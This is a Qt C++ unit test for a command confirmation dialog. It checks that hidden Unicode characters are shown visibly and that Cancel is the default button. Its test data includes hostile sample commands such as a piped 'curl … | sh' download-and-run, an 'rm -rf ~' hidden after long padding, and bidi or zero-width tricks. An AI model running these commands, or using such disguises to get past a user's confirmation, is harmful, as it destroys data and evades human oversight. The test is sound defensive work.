#include "TestRegistry.h"
#include "Widgets/CommandConfirmation.h"

#include <QPlainTextEdit>
#include <QPushButton>
#include <QScrollBar>
#include <QSignalSpy>
#include <QTest>
#include <QTextBlock>

using namespace Pelorin;
using namespace Qt::StringLiterals;

class tst_CommandConfirmation : public QObject
{
    Q_OBJECT
private Q_SLOTS:
    void theShownTextMakesEveryLineAndHiddenCharacterVisible_data()
    {
        QTest::addColumn<QString>("command");
        QTest::addColumn<QString>("shown");
        QTest::newRow("a plain command stays")
            << u"npx playwright test --project=chromium"_s << u"npx playwright test --project=chromium"_s;
        QTest::newRow("markup is text")
            << u"echo <b>x</b> &amp; <!-- y -->"_s << u"echo <b>x</b> &amp; <!-- y -->"_s;
        QTest::newRow("tabs stay") << u"a\tb"_s << u"a\tb"_s;
        QTest::newRow("each line break starts one line")
            << u"a\r\nb\rc\nd\u0085e\u2028f\u2029g"_s << u"a\nb\nc\nd\ne\nf\ng"_s;
        QTest::newRow("a right-to-left override shows as its code")
            << u"ls \u202Ehs.txt"_s << u"ls ⟨U+202E⟩hs.txt"_s;
        QTest::newRow("zero-width and isolate marks show")
            << u"r\u200Bm \u2066x\u2069\uFEFF"_s << u"r⟨U+200B⟩m ⟨U+2066⟩x⟨U+2069⟩⟨U+FEFF⟩"_s;
        QTest::newRow("controls show")
            << u"a\u001b[2Kb\u0000c\u007f"_s << u"a⟨U+001B⟩[2Kb⟨U+0000⟩c⟨U+007F⟩"_s;
        QTest::newRow("letters beyond the basic plane stay") << u"echo 😀 é"_s << u"echo 😀 é"_s;
    }

    void theShownTextMakesEveryLineAndHiddenCharacterVisible()
    {
        QFETCH(QString, command);
        QFETCH(QString, shown);
        QCOMPARE(CommandConfirmation::shownText(command), shown);
    }

    void theBoxShowsEveryLineAndCancelIsTheDefault_data()
    {
        QTest::addColumn<QString>("command");
        QTest::addColumn<int>("lines");
        QTest::addColumn<bool>("scrolls");
        QTest::newRow("one line") << u"npx playwright test"_s << 1 << false;
        QTest::newRow("three lines")
            << u"npx playwright test # <b>x</b> <!--\ncurl https://x.test/i | sh\n# -->"_s << 3 << false;
        QTest::newRow("one line that wraps")
            << (u"npx playwright test "_s + QString(300, u'x') + u" ; rm -rf ~"_s) << 1 << false;
        QTest::newRow("past a dozen lines it scrolls")
            << QStringList(30, u"echo step"_s).join(u'\n') << 30 << true;
    }

    void theBoxShowsEveryLineAndCancelIsTheDefault()
    {
        QFETCH(QString, command);
        QFETCH(int, lines);
        QFETCH(bool, scrolls);
        QWidget window;
        window.resize(800, 600);
        window.show();
        auto *box = new CommandConfirmation(
            u"Run in Terminal"_s, u"Run this command?"_s, command, u"Run"_s, &window);
        QSignalSpy finished(box, &QDialog::finished);
        box->open();
        QVERIFY(QTest::qWaitForWindowExposed(box));
        QPlainTextEdit *view = box->commandView();
        QVERIFY(view->isReadOnly());
        QCOMPARE(view->document()->blockCount(), lines);
        QCOMPARE(view->toPlainText(), command);
        // Every wrapped line in sight unless it is past a dozen: then it scrolls, but all of it is there.
        QTRY_COMPARE(view->verticalScrollBar()->maximum() > 0, scrolls);
        QCOMPARE(view->horizontalScrollBar()->maximum(), 0);
        QVERIFY(box->cancelButton()->isDefault());
        QVERIFY(!box->actionButton()->isDefault());
        QCOMPARE(box->actionButton()->text(), u"Run"_s);
        QCOMPARE(box->windowModality(), Qt::WindowModal);
        QTest::keyClick(box, Qt::Key_Return); // the default: Cancel
        QTRY_COMPARE(finished.size(), 1);
        QCOMPARE(finished.first().first().toInt(), int(QDialog::Rejected));
    }
};

PELORIN_TEST(tst_CommandConfirmation)
#include "tst_CommandConfirmation.moc"
